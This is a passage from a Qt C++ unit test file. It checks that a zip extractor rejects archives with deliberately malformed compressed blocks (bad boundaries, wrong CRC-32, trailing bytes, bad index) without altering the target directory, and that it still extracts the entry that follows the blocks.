    QTest::newRow("sound blocks") << BlockZip::Fault::None << QString();
    QTest::newRow("blocks that refer back into the block before") << BlockZip::Fault::PrimedBlocks << damaged;
    QTest::newRow("a boundary a byte off") << BlockZip::Fault::ShiftedBoundary << damaged;
    QTest::newRow("the last block does not end the stream") << BlockZip::Fault::NoFinalBlock << damaged;
    QTest::newRow("the first block ends the stream") << BlockZip::Fault::FinalBlockFirst << damaged;
    QTest::newRow("a block with more content than its share") << BlockZip::Fault::UnevenBlocks << damaged;
    QTest::newRow("blocks larger than the entry's data") << BlockZip::Fault::SizesDisagree << index;
    QTest::newRow("block count against the field's length") << BlockZip::Fault::MalformedIndex << index;
    QTest::newRow("a CRC-32 the content does not have") << BlockZip::Fault::WrongCrc << damaged;
    QTest::newRow("a byte after the end of the stream") << BlockZip::Fault::TrailingByte << damaged;
}

void tst_ZipExtractor::refusesForgedBlocks()
{
    QFETCH(BlockZip::Fault, fault);
    QFETCH(QString, expected);
    QTemporaryDir root;
    QVERIFY(prepareRoot(root.path()));
    const QString base = root.filePath(QStringLiteral("base"));
    const QString archive = base + QStringLiteral("/R1.zip");
    const QByteArray content = RegisterText::make(5 * 64 * 1024 + 333);
    QCOMPARE(BlockZip::write(archive, "R1", content, qsizetype{64} * 1024, fault), QString());
    const auto before = DirSnapshot::take(root.path());

    QCOMPARE(extractRegister(archive, base), expected);
    if (expected.isEmpty()) {
        QCOMPARE(TestFiles::read(base + QStringLiteral("/R1")), content);
        // The entry's own time, as the other entries keep theirs.
        QCOMPARE(QFileInfo(base + QStringLiteral("/R1")).lastModified(),
                 QDateTime(QDate(2026, 1, 5), QTime(9, 30)));
    } else {
        QCOMPARE(DirSnapshot::take(root.path()), before);
    }
}

// The reader passes over the data the threads unpacked and goes on with the next entry.
void tst_ZipExtractor::extractsTheEntryAfterTheBlocks()
{
    QTemporaryDir root;
    QVERIFY(prepareRoot(root.path()));
    const QString base = root.filePath(QStringLiteral("base"));
    const QString archive = base + QStringLiteral("/R1.zip");
    const QByteArray content = RegisterText::make(3 * 64 * 1024 + 9);
    QCOMPARE(BlockZip::write(archive, "R1", content, qsizetype{64} * 1024, BlockZip::Fault::None,
                             "leia com atenção\n"),
             QString());

    QCOMPARE(extractRegister(archive, base), QString());
    QCOMPARE(TestFiles::read(base + QStringLiteral("/R1")), content);
    QCOMPARE(TestFiles::read(base + QStringLiteral("/leia-me.txt")), QByteArray("leia com atenção\n"));
}

QTEST_GUILESS_MAIN(tst_ZipExtractor)
#include "tst_transfer_zipextractor.moc"
